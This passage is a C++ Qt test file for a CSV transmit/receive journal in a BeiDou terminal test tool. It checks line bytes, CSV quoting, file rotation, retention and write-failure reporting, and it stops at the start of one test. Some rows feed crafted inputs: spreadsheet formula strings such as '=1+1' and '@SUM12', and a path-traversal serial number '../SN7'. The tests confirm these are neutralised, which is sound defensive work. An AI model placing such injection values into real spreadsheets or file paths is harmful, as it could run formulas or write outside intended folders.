// The journal of a scripted run with clocks the test moves: its bytes line
// by line, its reading by Python's csv module, the bounds on its files, the
// files it must leave alone and the writes that fail.

#include "FakeTestTimers.h"
#include "Requests.h"
#include "TerminalSession.h"
#include "TestEvidence.h"
#include "TestFrames.h"

#include <QDir>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTimeZone>
#include <QtTest>

#include <csignal>
#include <cstring>
#include <optional>
#include <sys/resource.h>

using TestFrames::Hex;

// The table of messagesAsTyped has a column of this enum, and Qt Test keeps its cells as meta
// types. The macro has to stand outside any namespace.
Q_DECLARE_METATYPE(MessageType)

namespace {

const std::uint32_t kOwnAddress = 173041;   // 0x02A3F1
// A fixed offset instead of the machine's zone: the times in the lines and in the file names come
// out the same wherever the test runs.
const QDateTime kRunStart(QDate(2026, 12, 16), QTime(4, 15), Qt::OffsetFromUTC, 8 * 3600);
// Made of the serial number that Run sets and kRunStart as local time, so it must change together
// with either of them.
const QString kFirstFile = QStringLiteral("SN7_journal_20261216-041500.csv");
// Differs from a journal's header from the first byte on, so a file that a journal wrote into or
// replaced is told apart by its content.
const QByteArray kForeignBytes = "not a journal\r\n";

QByteArray CardReport()
{
    return TestFrames::CardReport(kOwnAddress, 60);
}

// The content is a code byte followed by its data: for code 00, the four letters of the
// instruction that is answered.
QByteArray Feedback(const QByteArray &content)
{
    return TestFrames::FeedbackReport(kOwnAddress, content);
}

QByteArray PositionReport()
{
    return TestFrames::PositionReport(kOwnAddress);
}

// "ABC" in mixed form from ourselves, intact or not.
QByteArray MessageReport(int crcFlag)
{
    // The length counts bits: 32 for the four bytes A4 41 42 43. The leading A4 marks the mixed
    // form and is not part of the text shown.
    return TestFrames::MessageReport(kOwnAddress, 0x60, 32, Hex("A4414243"), crcFlag, kOwnAddress);
}

// A file that cannot be opened gives a text that no journal holds, so a comparison fails visibly
// instead of matching an empty file.
QByteArray FileBytes(const QString &name)
{
    QFile file(name);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
}

// NewOnly refuses a name that is already taken, so a mistake in a test's table shows up here and
// does not overwrite a file.
bool WriteForeignFile(const QString &name)
{
    QFile file(name);
    return file.open(QIODevice::NewOnly) && file.write(kForeignBytes) == kForeignBytes.size();
}

// QDir::System is needed for links whose target does not exist: with QDir::Files alone the listing
// would leave them out.
QStringList FilesHere(const QStringList &patterns = {})
{
    return QDir::current().entryList(patterns, QDir::Files | QDir::System, QDir::Name);
}

// Journals of one serial number from these days of January 2020.
QStringList Journals(const QString &serialNo, int firstDay, int lastDay)
{
    // Both days are included. The day is padded to two digits as in real names: day 3 of SN12
    // gives SN12_journal_20200103-000000.csv.
    QStringList names;
    for (int day = firstDay; day <= lastDay; ++day)
        names << QStringLiteral("%1_journal_202001%2-000000.csv").arg(serialNo).arg(day, 2, 10, QLatin1Char('0'));
    return names;
}

// Both clocks advance by the same ms, so the line's local time and its run time agree. The fields
// not set here become empty cells.
JournalLine EventLine(qint64 ms)
{
    JournalLine line;
    line.local = kRunStart.addMSecs(ms);
    line.monotonicMs = ms;
    line.direction = "event";
    line.outcome = "port open";
    return line;
}

// No file grows past `bytes` while this lives, as on a full disk.
class FileSizeLimit {
public:
    // The limit holds for the whole process, not for one file, so the object should live only
    // around the writes that are meant to fail.
    explicit FileSizeLimit(rlim_t bytes)
    {
        ::getrlimit(RLIMIT_FSIZE, &m_saved);
        m_previousHandler = std::signal(SIGXFSZ, SIG_IGN);   // a failed write instead of the end
        rlimit limit = m_saved;
        // Only the soft limit goes down. The hard one stays as it was, since an ordinary process
        // could not raise it again in the destructor.
        limit.rlim_cur = bytes;
        ::setrlimit(RLIMIT_FSIZE, &limit);
    }
    // The limit is lifted before the signal's handler comes back. The other way round, a write in
    // between could end the process.
    ~FileSizeLimit()
    {
        ::setrlimit(RLIMIT_FSIZE, &m_saved);
        std::signal(SIGXFSZ, m_previousHandler);
    }
    // A copy would restore the limit and the handler a second time, possibly while another object
    // still relies on its own.
    FileSizeLimit(const FileSizeLimit &) = delete;
    FileSizeLimit &operator=(const FileSizeLimit &) = delete;

private:
    rlimit m_saved{};
    void (*m_previousHandler)(int) = SIG_DFL;
};

// The sent lines' cells as Python's csv module reads them.
QJsonArray SentCells(const QString &fileName)
{
    // newline='' leaves line breaks to the csv module. Otherwise Python would turn a CR LF inside
    // a quoted cell into LF, and the cell that begins with a line break would not compare equal.
    const char *script =
        "import csv, json, sys\n"
        "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
        "    rows = [r for r in csv.DictReader(f) if r['direction'] == 'sent']\n"
        "print(json.dumps([[r['shown'], r['frame_hex']] for r in rows]))\n";
    QProcess process;
    // When Python fails or takes over ten seconds, the result is an array with its error text, so
    // the caller's comparison prints the reason.
    process.start(QStandardPaths::findExecutable("python3"), {"-c", script, fileName});
    if (!process.waitForFinished(10000) || process.exitCode() != 0)
        return {QString::fromUtf8(process.readAllStandardError())};
    return QJsonDocument::fromJson(process.readAllStandardOutput()).array();
}

// A session whose frames go nowhere, watched with clocks that the test sets.
struct Run {
    // The callbacks given to session and evidence hold this object's address, so a Run must stay
    // where it was built. Whoever keeps several of them keeps pointers.
    Run()
        : session(timers,
                  [this](const unsigned char *bytes, int length) -> std::uint64_t {
                      // Copies the bytes, so that a test can look at the frame after the call that
                      // sent it has returned.
                      written = QByteArray(reinterpret_cast<const char *>(bytes), length);
                      return nextId++;
                  }),
          evidence(session, {[this] { return nowMs; }, [this] { return kRunStart.addMSecs(nowMs - 5000); }})
    {
        // Run time 0 is 5000 on the monotonic clock. A journal that wrote the raw clock instead of
        // the time since the run's start would show 5000 in its first line.
        nowMs = 5000;
        session.Inputs().serialNo = "SN7";
        session.SetPortOpen(true);
    }
    // All bytes of a frame arrive at the same moment, so a response time is simply the difference
    // between two script times: 180 - 100 = 80 ms.
    void Feed(qint64 atMs, const QByteArray &bytes)
    {
        nowMs = 5000 + atMs;
        for (char b : bytes)
            session.PushByte(std::uint8_t(b));
    }
    // Moves both clocks without delivering anything, for the actions that the test itself takes
    // next.
    void At(qint64 atMs) { nowMs = 5000 + atMs; }

    // The order of the members matters: the timers and the values that the callbacks use come
    // before session, and session before evidence, which is built on it. Destruction runs the
    // other way, so evidence can still write its last lines while the session and the clocks
    // exist.
    CFakeTestTimers timers;
    std::uint64_t nextId = 1;
    QByteArray written;   // the latest frame
    qint64 nowMs = 0;
    CTerminalSession session;
    CTestEvidence evidence;
};

// One run with each kind of line: a card, a position that arrives, a message that comes back
// damaged, a position that does not come, a suppressed request and a lost port. The tests rely on
// its times and counts, so a change here also changes the expected lines, the figures and the
// number of files at 600 bytes.
void PlayScript(Run &run)
{
    run.Feed(0, CardReport());
    run.At(100);
    run.session.SendPositioningRequest();
    run.Feed(180, Feedback(Hex("00") + "DWSQ"));
    run.Feed(950, PositionReport());
    run.At(1000);
    run.session.Inputs().msgType = MessageType::Chinese;
    // The comma and the quotes force the CSV cell to be quoted and its quotes to be doubled.
    run.session.Inputs().msgText = COperatorText::FromUnicode(QStringLiteral("测,\"试\""));
    run.session.SendMessageRequest();
    run.Feed(1040, Feedback(Hex("00") + "TXSQ"));
    // Flag 1 marks a CRC error: the message still counts as an answer after 500 ms, but with that
    // outcome.
    run.Feed(1500, MessageReport(1));
    run.At(2000);
    run.session.SendPositioningRequest();
    run.Feed(2010, Feedback(Hex("00") + "DWSQ"));
    run.At(3000);
    // The request of 2000 got its feedback but no position. This next request closes that wait, so
    // an event line comes before the sent line of the same moment.
    run.session.SendPositioningRequest();
    run.Feed(3010, Feedback(Hex("07 00000000")));
    run.At(3500);
    run.evidence.OnPortLost();
    // Lines are gathered and written in batches. Without this, a write that fails would not show
    // until the run ends, and writeFailureToldOnce looks at the notice before that.
    run.evidence.Journal().Flush();
}

} // namespace

class TestJournal : public QObject {
    Q_OBJECT

private slots:
    void initTestCase() { QTest::failOnWarning(QRegularExpression(".*")); }
    void init();
    void cleanup();
    void scriptedRunLines();
    void reportLines_data();
    void reportLines();
    void localTimeAsQtWritesIt_data();
    void localTimeAsQtWritesIt();
    void invalidTime();
    void csvModuleReadsIt();
    void messagesAsTyped_data();
    void messagesAsTyped();
    void journalOffStillTimesAndCharts();
    void bigFilesContinueAndOldOnesGo_data();
    void bigFilesContinueAndOldOnesGo();
    void eachRunItsOwnFile_data();
    void eachRunItsOwnFile();
    void retentionRemovesOnlyOwnJournals_data();
    void retentionRemovesOnlyOwnJournals();
    void serialNoThatNamesNoFile_data();
    void serialNoThatNamesNoFile();
    void formulaCellsStayText();
    void writeFailureToldOnce();
    void lastWriteFailureReturned_data();
    void lastWriteFailureReturned();
    void unendedJournalWritesButTellsNoOne();
    void damagedFramesAndRequestsLeftWaiting();

private:
    std::unique_ptr<QTemporaryDir> m_dir;
    QString m_previousDir;
};

// Qt Test calls this before every test function and every row of its table, so no row sees the
// files of the one before.
void TestJournal::init()
{
    m_previousDir = QDir::currentPath();
    m_dir = std::make_unique<QTemporaryDir>();
    QVERIFY(QDir::setCurrent(m_dir->path()));
}

void TestJournal::cleanup()
{
    // Leaves the folder before it is deleted, so the process does not stay in a directory that is
    // gone.
    QDir::setCurrent(m_previousDir);
    m_dir.reset();
}

void TestJournal::scriptedRunLines()
{
    {
        Run run;
        PlayScript(run);
    }
    const QByteArray expected = QByteArray()
        + "local_time,run_ms,direction,instruction,user_address,shown,outcome,response_ms,frame_hex,"
          "horizontal_error_m,vertical_error_m,fix_unusable\r\n"
        + "2026-12-16T04:15:00.000+08:00,0,received,ICXX,173041,173041 60,ok,,"
          "24 49 43 58 58 00 12 02 A3 F1 00 00 00 00 00 00 3C 50,,,\r\n"
        + "2026-12-16T04:15:00.100+08:00,100,sent,DWSQ,173041,,ok,,"
          "24 44 57 53 51 00 16 02 A3 F1 04 00 00 00 00 00 00 00 00 00 00 77,,,\r\n"
        + "2026-12-16T04:15:00.180+08:00,180,received,FKXX,173041,第1次定位申请成功,ok,80,"
          "24 46 4B 58 58 00 10 02 A3 F1 00 44 57 53 51 78,,,\r\n"
        + "2026-12-16T04:15:00.950+08:00,950,received,DWXX,173041,T:12:30:45.50 经:118/5/30.2 纬:24/29/10.5 H:50米 h:10米,ok,850,"
          "24 44 57 58 58 00 1F 02 A3 F1 00 00 00 00 0C 1E 2D 32 76 05 1E 02 18 1D 0A 05 00 32 00 0A 28,,,\r\n"
        + "2026-12-16T04:15:01.000+08:00,1000,sent,TXSQ,173041,\"测,\"\"试\"\"\",ok,,"
          "24 54 58 53 51 00 19 02 A3 F1 44 02 A3 F1 00 38 00 B2 E2 2C 22 CA D4 22 2D,,,\r\n"
        + "2026-12-16T04:15:01.040+08:00,1040,received,FKXX,173041,第1次通信申请成功,ok,40,"
          "24 46 4B 58 58 00 10 02 A3 F1 00 54 58 53 51 67,,,\r\n"
        + "2026-12-16T04:15:01.500+08:00,1500,received,TXXX,173041,ABC,CRC error,500,"
          "24 54 58 58 58 00 18 02 A3 F1 60 02 A3 F1 00 00 00 20 A4 41 42 43 01 95,,,\r\n"
        + "2026-12-16T04:15:02.000+08:00,2000,sent,DWSQ,173041,,ok,,"
          "24 44 57 53 51 00 16 02 A3 F1 04 00 00 00 00 00 00 00 00 00 00 77,,,\r\n"
        + "2026-12-16T04:15:02.010+08:00,2010,received,FKXX,173041,第2次定位申请成功,ok,10,"
          "24 46 4B 58 58 00 10 02 A3 F1 00 44 57 53 51 78,,,\r\n"
        + "2026-12-16T04:15:03.000+08:00,3000,event,DWSQ,,no DWXX before the next request,no fix,,,,,\r\n"
        + "2026-12-16T04:15:03.000+08:00,3000,sent,DWSQ,173041,,ok,,"
          "24 44 57 53 51 00 16 02 A3 F1 04 00 00 00 00 00 00 00 00 00 00 77,,,\r\n"
        + "2026-12-16T04:15:03.010+08:00,3010,received,FKXX,173041,1,suppressed,10,"
          "24 46 4B 58 58 00 10 02 A3 F1 07 00 00 00 00 6E,,,\r\n"
        + "2026-12-16T04:15:03.500+08:00,3500,event,,,,port lost,,,,,\r\n";
    const QByteArray actual = FileBytes("SN7_journal_20261216-041500.csv");
    const QList<QByteArray> actualLines = actual.split('\n');
    const QList<QByteArray> expectedLines = expected.split('\n');
    for (int i = 0; i < std::min(actualLines.size(), expectedLines.size()); ++i)
        QCOMPARE(QString::fromUtf8(actualLines[i]), QString::fromUtf8(expectedLines[i]));
    QCOMPARE(actual, expected);
}

// Each kind of report as its line quotes it: what the window shows in the
// records' words, and the terminal's own bytes decoded as GBK, bytes that
// GBK does not know included.
void TestJournal::reportLines_data()
{
    QTest::addColumn<QByteArray>("frame");
    QTest::addColumn<QString>("cells");   // instruction to outcome
    QTest::addColumn<QString>("unusable");   // why a fix is no point

    using TestFrames::MessageReport;
    using TestFrames::Report;
    const auto feedback = [](const QByteArray &content) { return TestFrames::FeedbackReport(kOwnAddress, content); };
    const auto text = [](const QByteArray &content, int crcFlag = 0) {
        return MessageReport(123456, 0x40, int(content.size()) * 8, content, crcFlag, kOwnAddress);
    };
    QTest::newRow("position, every field at its top")
        << Report("DWXX", kOwnAddress, Hex("00 000000 FFFFFFFF FFFFFFFF FFFFFFFF FFFF FFFF"))
        << QStringLiteral("DWXX,173041,T:255:255:255.255 经:255/255/255.255 纬:255/255/255.255 H:65535米 h:65535米,ok") << QString("fraction of 10 or more");
    QTest::newRow("position, all zero") << Report("DWXX", 0, QByteArray(21, '\0'))
                                        << QStringLiteral("DWXX,0,T:0:0:0.0 经:0/0/0.0 纬:0/0/0.0 H:0米 h:0米,ok") << QString();
    QTest::newRow("Chinese") << text(TestFrames::GbkText(u"北斗短报文测试"))
                             << QStringLiteral("TXXX,173041,北斗短报文测试,ok") << QString();
    QTest::newRow("comma and quotes") << text("a,\"b\"") << QStringLiteral("TXXX,173041,\"a,\"\"b\"\"\",ok") << QString();
    QTest::newRow("line breaks") << text("a\r\nb\nc") << QStringLiteral("TXXX,173041,\"a\r\nb\nc\",ok") << QString();
    QTest::newRow("a formula") << text("=1+1") << QStringLiteral("TXXX,173041,'=1+1,ok") << QString();
    QTest::newRow("a minus inside") << text("1-1") << QStringLiteral("TXXX,173041,1-1,ok") << QString();
    QTest::newRow("every ASCII control")
        << text(Hex("01 02 03 04 05 06 07 08 0B 0C 0E 0F 10 11 12 13 14 15 16 17 18 19 1A 1B 1C 1D 1E 1F 7F"))
        << QStringLiteral("TXXX,173041,\x01\x02\x03\x04\x05\x06\x07\x08\x0B\x0C\x0E\x0F\x10\x11\x12\x13\x14\x15"
                          "\x16\x17\x18\x19\x1A\x1B\x1C\x1D\x1E\x1F\x7F,ok") << QString();
    QTest::newRow("a zero byte") << text(QByteArray("a\0b", 3)) << QString::fromUtf8("TXXX,173041,a\0b,ok", 18) << QString();
    // A lone lead byte at the end is dropped; one before a byte that cannot
    // follow it stands for U+FFFD, and the byte after it stays itself.
    QTest::newRow("bytes that are no GBK character")
        << text(Hex("80 41 FF 42 8140 43 81 20 44 A1A1 AAA1 FE50 FEFE 81"))
        << QStringLiteral("TXXX,173041,€A\uF8F5B丂C\uFFFD D\u3000\uE000\uE815\uE4C5,ok") << QString();
    QTest::newRow("code, filler dropped") << MessageReport(123456, 0x60, 12, Hex("F12F"), 0, kOwnAddress)
                                          << QStringLiteral("TXXX,173041,12,ok") << QString();
    QTest::newRow("code, even") << MessageReport(123456, 0x60, 16, Hex("F12F"), 0, kOwnAddress)
                                << QStringLiteral("TXXX,173041,F12F,ok") << QString();
    QTest::newRow("mixed, CRC error")
        << MessageReport(123456, 0x60, 32, Hex("A4") + TestFrames::GbkText(u"北A"), 1, kOwnAddress)
        << QStringLiteral("TXXX,173041,北A,CRC error") << QString();
    QTest::newRow("feedback, position ok") << feedback(Hex("00") + "DWSQ")
                                           << QStringLiteral("FKXX,173041,第0次定位申请成功,ok") << QString();
    QTest::newRow("feedback, message failed") << feedback(Hex("01") + "TXSQ")
                                              << QStringLiteral("FKXX,173041,第0次通信申请失败,failed") << QString();
    QTest::newRow("feedback, CRC error") << feedback(Hex("06") + "DWSQ")
                                         << QStringLiteral("FKXX,173041,第0次定位申请CRC错误,CRC error") << QString();
    QTest::newRow("feedback, waiting") << feedback(Hex("04 000000 05"))
                                       << QStringLiteral("FKXX,173041,频度未到，等待5秒!NV,waiting") << QString();
    QTest::newRow("feedback, suppressed") << feedback(Hex("07 00000000"))
                                          << QStringLiteral("FKXX,173041,1,suppressed") << QString();
    QTest::newRow("feedback, another flag") << feedback(Hex("5A 00000000"))
                                            << QStringLiteral("FKXX,173041,Others:5A ,other") << QString();
    QTest::newRow("six beams") << Report("ZJXX", kOwnAddress, Hex("00006400 010203040506"))
                               << QStringLiteral("ZJXX,173041,1 2 3 4 5 6    ,ok") << QString();
    QTest::newRow("ten beams") << Report("ZJXX", kOwnAddress, Hex("00006400 00010203 04040302 0100"))
                               << QStringLiteral("ZJXX,173041,0 1 2 3 4 4 3 2 1 0,ok") << QString();
    QTest::newRow("time") << Report("SJXX", kOwnAddress, Hex("07EA 0C 10 04 0F 00"))
                          << QStringLiteral("SJXX,173041,2026-12-16 04:15:00,ok") << QString();
    QTest::newRow("card") << CardReport() << QStringLiteral("ICXX,173041,173041 60,ok") << QString();
}

void TestJournal::reportLines()
{
    QFETCH(QByteArray, frame);
    QFETCH(QString, cells);
    QFETCH(QString, unusable);
    {
        Run run;
        run.Feed(0, frame);
    }
    const QByteArray expected = "2026-12-16T04:15:00.000+08:00,0,received," + cells.toUtf8() + ",,"
        + frame.toHex(' ').toUpper() + ",,," + unusable.toUtf8() + "\r\n";
    QCOMPARE(FileBytes(kFirstFile), JournalHeader() + expected);
}

void TestJournal::csvModuleReadsIt()
{
    const QString python = QStandardPaths::findExecutable("python3");
    if (python.isEmpty())
        QSKIP("no python3 here");
    {
        Run run;
        PlayScript(run);
    }
    // Picks the cells that are easy to get wrong: row 4 has the comma and the quotes, row 3 the
    // response time of the position, and row 5 ends with the checksum 67. Rows count from 0 after
    // the header.
    const char *script =
        "import csv, sys\n"
        "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
        "    rows = list(csv.DictReader(f))\n"
        "print(len(rows), rows[4]['shown'], rows[3]['response_ms'], rows[5]['frame_hex'].split()[-1])\n";
    QProcess process;
    process.start(python, {"-c", script, "SN7_journal_20261216-041500.csv"});
    QVERIFY(process.waitForFinished(10000));
    // Looked at before the output, so an error in Python is shown in its own words and not as a
    // missing result.
    QCOMPARE(QString::fromUtf8(process.readAllStandardError()), QString());
    QCOMPARE(QString::fromUtf8(process.readAllStandardOutput()).trimmed(), QStringLiteral("13 测,\"试\" 850 67"));
}

// The shown column holds what the operator typed: the mixed mode's mark
// does not run into the first character, and a code text loses nothing. A
// text that a spreadsheet would take for a formula keeps its apostrophe.
void TestJournal::messagesAsTyped_data()
{
    QTest::addColumn<MessageType>("type");
    QTest::addColumn<QString>("typed");
    QTest::addColumn<QString>("shown");

    const QString testText = Gbk::ToUnicode(MixedModeTestText());
    // Nothing is typed here: in mixed form an empty field sends the test text, and the journal has
    // to show that text, not an empty cell.
    QTest::newRow("mixed, the test text") << MessageType::Mixed << QString() << testText;
    QTest::newRow("mixed, typed") << MessageType::Mixed << QStringLiteral("@SUM北斗") << QStringLiteral("'@SUM北斗");
    QTest::newRow("code beginning with @") << MessageType::Code << QStringLiteral("@SUM12")
                                           << QStringLiteral("'@SUM12");
    QTest::newRow("code, odd count: no filler") << MessageType::Code << QStringLiteral("A1B2C")
                                                << QStringLiteral("A1B2C");
}

void TestJournal::messagesAsTyped()
{
    QFETCH(MessageType, type);
    QFETCH(QString, typed);
    QFETCH(QString, shown);
    {
        Run run;
        run.Feed(0, CardReport());
        run.At(100);
        run.session.Inputs().msgType = type;
        run.session.Inputs().msgText = COperatorText::FromUnicode(typed);
        run.session.SendMessageRequest();
    }
    const QList<QByteArray> lines = FileBytes("SN7_journal_20261216-041500.csv").split('\n');
    QCOMPARE(lines.size(), 4);   // the header, the card, the message and the end
    // A plain split is enough while no text in the table holds a comma or a quote. Cells 2 to 4
    // are direction, instruction and address, and cell 5 is the shown text.
    const QStringList fields = QString::fromUtf8(lines.at(2)).split(',');
    QCOMPARE(fields.mid(2, 3), QStringList({"sent", "TXSQ", "173041"}));
    QCOMPARE(fields.at(5), shown);
}

void TestJournal::journalOffStillTimesAndCharts()
{
    Run run;
    run.evidence.SetJournalOn(false);
    PlayScript(run);
    QCOMPARE(QDir::current().entryList({"*.csv"}), QStringList());
    QCOMPARE(run.evidence.Ledger().Figures(ResponseKind::PosFeedback).count, 3);
    const std::vector<ChartPoint> fix = run.evidence.Charts().response[int(ResponseKind::PosFix)].Points();
    QCOMPARE(fix.size(), std::size_t(1));
    QCOMPARE(fix[0].ms, 0);
    QCOMPARE(fix[0].mean, 850.0);
    const CHistogram &distribution = run.evidence.Charts().distribution[int(ResponseKind::PosFix)];
    QCOMPARE(distribution.Total(), 1);
    QCOMPARE(distribution.MaxMs(), 850);
}

// A file ends before it passes its size, and a serial number keeps its
// newest few files, the running journal's parts among them; another serial
// number's files stay. Only older runs' files go: a part of the run being
// written is its evidence, and is never removed, however many parts it has.
void TestJournal::bigFilesContinueAndOldOnesGo_data()
{
    QTest::addColumn<int>("maxFiles");
    QTest::addColumn<QStringList>("olderKept");

    const QString older1 = QStringLiteral("SN7_journal_20200101-000000.csv");
    const QString older2 = QStringLiteral("SN7_journal_20200102-000000.csv");
    QTest::newRow("room for every part and both older") << 6 << QStringList({older1, older2});
    QTest::newRow("room for every part and one older") << 5 << QStringList({older2});
    QTest::newRow("room for fewer than the parts") << 3 << QStringList();
}

void TestJournal::bigFilesContinueAndOldOnesGo()
{
    QFETCH(int, maxFiles);
    QFETCH(QStringList, olderKept);

    for (const char *name : {"SN7_journal_20200101-000000.csv", "SN7_journal_20200102-000000.csv",
                             "SN77_journal_20200101-000000.csv", "SN7_定位结果.txt"})
        QVERIFY(QFile(QString::fromUtf8(name)).open(QIODevice::WriteOnly));
    {
        Run run;
        run.evidence.Journal().SetLimits(660, maxFiles);
        PlayScript(run);
        QCOMPARE(run.evidence.EndJournal(), QString());
    }
    const QStringList parts = {kFirstFile, "SN7_journal_20261216-041500_part002.csv",
                               "SN7_journal_20261216-041500_part003.csv", "SN7_journal_20261216-041500_part004.csv"};
    QCOMPARE(QDir::current().entryList({"SN7_journal_*.csv"}, QDir::Files, QDir::Name), olderKept + parts);
    QVERIFY(QFile::exists("SN77_journal_20200101-000000.csv"));
    QByteArray lines;
    for (const QString &file : parts) {
        const QByteArray bytes = FileBytes(file);
        QVERIFY2(bytes.size() <= 660, qPrintable(file));
        QVERIFY(bytes.startsWith(JournalHeader()));
        lines += bytes.mid(JournalHeader().size());
    }
    // Every line of the run is in one of its parts, in order.
    Run whole;
    whole.evidence.Journal().SetLimits(64 * 1024 * 1024, 20);
    QVERIFY(QFile::rename(kFirstFile, "parts.csv"));
    PlayScript(whole);
    QCOMPARE(whole.evidence.EndJournal(), QString());
    QCOMPARE(FileBytes(kFirstFile).mid(JournalHeader().size()), lines);
}

// A run never writes into a file it did not make: when its name is taken,
// by another run of the same second or by anything else, it counts on.
void TestJournal::eachRunItsOwnFile_data()
{
    QTest::addColumn<QStringList>("present");   // "name" a file, "name->target" a link
    QTest::addColumn<int>("runs");               // at once, in the same second
    QTest::addColumn<qint64>("maxFileBytes");
    QTest::addColumn<QStringList>("made");

    const qint64 big = 64 * 1024 * 1024;
    QTest::newRow("two runs in one second")
        << QStringList() << 2 << big << QStringList({kFirstFile, "SN7_journal_20261216-041500-2.csv"});
    QTest::newRow("a file has the name")
        << QStringList({kFirstFile}) << 1 << big << QStringList({"SN7_journal_20261216-041500-2.csv"});
    QTest::newRow("and the next name too")
        << QStringList({kFirstFile, "SN7_journal_20261216-041500-2.csv"}) << 1 << big
        << QStringList({"SN7_journal_20261216-041500-3.csv"});
    QTest::newRow("a link of the name to nowhere")
        << QStringList({kFirstFile + "->elsewhere.csv"}) << 1 << big
        << QStringList({"SN7_journal_20261216-041500-2.csv"});
    QTest::newRow("a later part has the name")
        << QStringList({"SN7_journal_20261216-041500_part002.csv"}) << 1 << qint64(660)
        << QStringList({kFirstFile, "SN7_journal_20261216-041500_part003.csv",
                        "SN7_journal_20261216-041500_part004.csv", "SN7_journal_20261216-041500_part005.csv"});
}

void TestJournal::eachRunItsOwnFile()
{
    QFETCH(QStringList, present);
    QFETCH(int, runs);
    QFETCH(qint64, maxFileBytes);
    QFETCH(QStringList, made);

    QStringList names;
    for (const QString &entry : present) {
        const QStringList link = entry.split("->");
        // An entry without an arrow splits into one piece and becomes a file. QFile::link takes
        // the target first and the link's name second.
        QVERIFY(link.size() == 2 ? QFile::link(link[1], link[0]) : WriteForeignFile(entry));
        names << link[0];
    }
    {
        // The runs stay alive until the block ends, so the second one looks for a name while the
        // first still has its file open.
        std::vector<std::unique_ptr<Run>> running;
        for (int i = 0; i < runs; ++i) {
            running.push_back(std::make_unique<Run>());
            running.back()->evidence.Journal().SetLimits(maxFileBytes, 20);
            PlayScript(*running.back());
        }
    }
    names << made;
    names.sort();
    QCOMPARE(FilesHere({"*.csv"}), names);
    for (const QString &entry : present) {
        if (!entry.contains("->"))
            QCOMPARE(FileBytes(entry), kForeignBytes);
    }
    for (const QString &name : made) {
        const QByteArray bytes = FileBytes(name);
        QVERIFY2(bytes.startsWith(JournalHeader()), qPrintable(name));
        // Two runs that shared a file would each write a header, so exactly one header shows that
        // the file belongs to one run.
        QVERIFY2(bytes.count("local_time,") == 1, qPrintable(name));
    }
}

void TestJournal::retentionRemovesOnlyOwnJournals_data()
{
    QTest::addColumn<QString>("serialNo");
    QTest::addColumn<int>("maxFiles");
    QTest::addColumn<QStringList>("before");
    QTest::addColumn<QStringList>("kept");

    // Names that come close to a journal of SN12: free text or a word where the time belongs,
    // another ending, a shorter serial number and a result log.
    const QStringList foreign = {"SN12_journal_2024 annotated copy.csv", "SN12_journal_archive.csv",
                                 "SN12_journal_20200101-000000.csv.bak", "SN1_journal_20200101-000000.csv",
                                 "SN12_定位结果.txt"};
    // With the run's own file there are 22 journals for 20 places, so days 1 and 2 go. Had the
    // foreign files been counted, more days would be missing.
    QTest::newRow("others neither removed nor counted")
        << "SN12" << 20 << foreign + Journals("SN12", 1, 21) << foreign + Journals("SN12", 3, 21);
    // The age order is the first file, its part 002, then runs 2 and 10. Sorted as plain text, -10
    // would come before -2 and both before the first file, and the wrong ones would be removed.
    const QStringList second = {"SN12_journal_20200101-000000.csv", "SN12_journal_20200101-000000_part002.csv",
                                "SN12_journal_20200101-000000-2.csv", "SN12_journal_20200101-000000-10.csv"};
    QTest::newRow("runs of one second in their order")
        << "SN12" << 3 << second << QStringList({second[2], second[3]});
    QTest::newRow("SN1 is not SN12") << "SN1" << 2 << Journals("SN1", 1, 2) + Journals("SN12", 1, 3)
                                     << Journals("SN1", 2, 2) + Journals("SN12", 1, 3);
    // In a search pattern the dot could stand for any character and SNX1 would match too. With one
    // file allowed, the old journal of SN.1 goes and only the new one is left.
    QTest::newRow("a serial number means its own characters")
        << "SN.1" << 1 << Journals("SNX1", 1, 1) + Journals("SN.1", 1, 1) << Journals("SNX1", 1, 1);
}

void TestJournal::retentionRemovesOnlyOwnJournals()
{
    QFETCH(QString, serialNo);
    QFETCH(int, maxFiles);
    QFETCH(QStringList, before);
    QFETCH(QStringList, kept);

    // Even the files named like journals hold foreign bytes, so what is removed depends on the
    // name and not on the content.
    for (const QString &name : before)
        QVERIFY(WriteForeignFile(name));
    {
        Run run;
        run.session.Inputs().serialNo = COperatorText::FromUnicode(serialNo);
        run.evidence.Journal().SetLimits(64 * 1024 * 1024, maxFiles);
        // One line is enough for the run to make its file, which takes one of the allowed places.
        run.Feed(0, CardReport());
    }
    kept << serialNo + "_journal_20261216-041500.csv";
    kept.sort();
    QCOMPARE(FilesHere(), kept);
}

// No stand-in character and no other folder: such a run has no journal,
// and whoever ends it learns why. The operator is told once of a character
// beyond GBK; of a "/" the result logs tell, as they always have.
void TestJournal::serialNoThatNamesNoFile_data()
{
    QTest::addColumn<QString>("serialNo");
    QTest::addColumn<QString>("reason");
    QTest::addColumn<int>("told");

    // The emoji takes two UTF-16 units but counts as one character, the third after S and N.
    QTest::newRow("beyond GBK") << QStringLiteral("SN😀") << QStringLiteral("第3个字符“😀”无法以GBK保存") << 1;
    QTest::newRow("another folder") << QStringLiteral("../SN7") << QStringLiteral("不得含有“/”或“..”") << 0;
}

void TestJournal::serialNoThatNamesNoFile()
{
    QFETCH(QString, serialNo);
    QFETCH(QString, reason);
    QFETCH(int, told);

    QStringList failures;
    CJournal journal([&](const QString &failure) { failures << failure; });
    const COperatorText serial = COperatorText::FromUnicode(serialNo);
    for (int ms : {0, 100, 200}) {
        journal.Add(serial, EventLine(ms));
        journal.Flush();
    }
    const QString ended = journal.EndRun();
    QCOMPARE(ended, QStringLiteral("收发日志未能写入文件“%1_journal_20261216-041500.csv”：序列号不能用作文件名（%2）")
                        .arg(serialNo, reason));
    QCOMPARE(failures, QStringList(told, ended));
    const QList<UnwrittenFile> unwritten = {
        {serialNo + "_journal_20261216-041500.csv", QStringLiteral("序列号不能用作文件名（%1）").arg(reason)}};
    QCOMPARE(journal.Unwritten(), unwritten);
    {
        Run run;
        run.session.Inputs().serialNo = serial;
        PlayScript(run);
    }
    QCOMPARE(FilesHere(), QStringList());
    QVERIFY(!QFile::exists("../SN7_journal_20261216-041500.csv"));
}

// A message holds whatever its sender wrote; opened in a spreadsheet, the
// journal must show it, not run it. One run sends them all: Python starts
// slowly.
void TestJournal::formulaCellsStayText()
{
    if (QStandardPaths::findExecutable("python3").isEmpty())
        QSKIP("no python3 here");
